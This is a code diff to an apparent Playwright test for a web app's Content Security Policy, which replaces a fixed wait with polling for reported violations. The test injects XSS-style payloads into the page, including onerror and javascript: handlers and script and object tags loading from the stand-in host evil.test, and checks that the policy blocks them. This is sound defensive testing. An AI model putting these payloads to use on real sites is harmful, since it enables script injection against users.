@@ -139,11 +139,12 @@ test.describe('hostile bodies', () => {
     const seen = await watch(page);
     await openApp(`#/tab/allbrands/${String(ID)}`);
     await expect(page.locator('#main .item')).toHaveCount(1);
-    const violations = await page.evaluate(async () => {
+    await page.evaluate(() => {
       const found: string[] = [];
+      (window as Window & { __violations?: string[] }).__violations = found;
       document.addEventListener('securitypolicyviolation', (e) => { found.push(e.violatedDirective); });
       const main = document.querySelector('#main .item');
-      if (!main) return ['no article'];
+      if (!main) throw new Error('no article');
       main.insertAdjacentHTML('beforeend', '<img src="http://localhost:4174/x.jpg" onerror="__pwn()"><a id="js" href="javascript:__pwn()">x</a><object data="http://evil.test/x.swf"></object>');
       const script = document.createElement('script');
       script.textContent = '__pwn()';
@@ -152,11 +153,11 @@ test.describe('hostile bodies', () => {
       remote.src = 'http://evil.test/x.js';
       document.body.append(remote);
       (document.getElementById('js') as HTMLElement).click();
-      await new Promise((resolve) => setTimeout(resolve, 500));
-      return found;
     });
+    // The policy reports each refusal as an event; wait for the two kinds to come in.
+    await expect.poll(() => page.evaluate(() => (window as Window & { __violations?: string[] }).__violations ?? []))
+      .toEqual(expect.arrayContaining([expect.stringMatching(/^script-src/), expect.stringMatching(/^object-src|^default-src/)]));
     expect(await seen.runs()).toBe(0);
-    expect(violations).toEqual(expect.arrayContaining([expect.stringMatching(/^script-src/), expect.stringMatching(/^object-src|^default-src/)]));
     expect(seen.requests.filter((r) => r.includes('evil.test'))).toEqual([]);
   });
 });
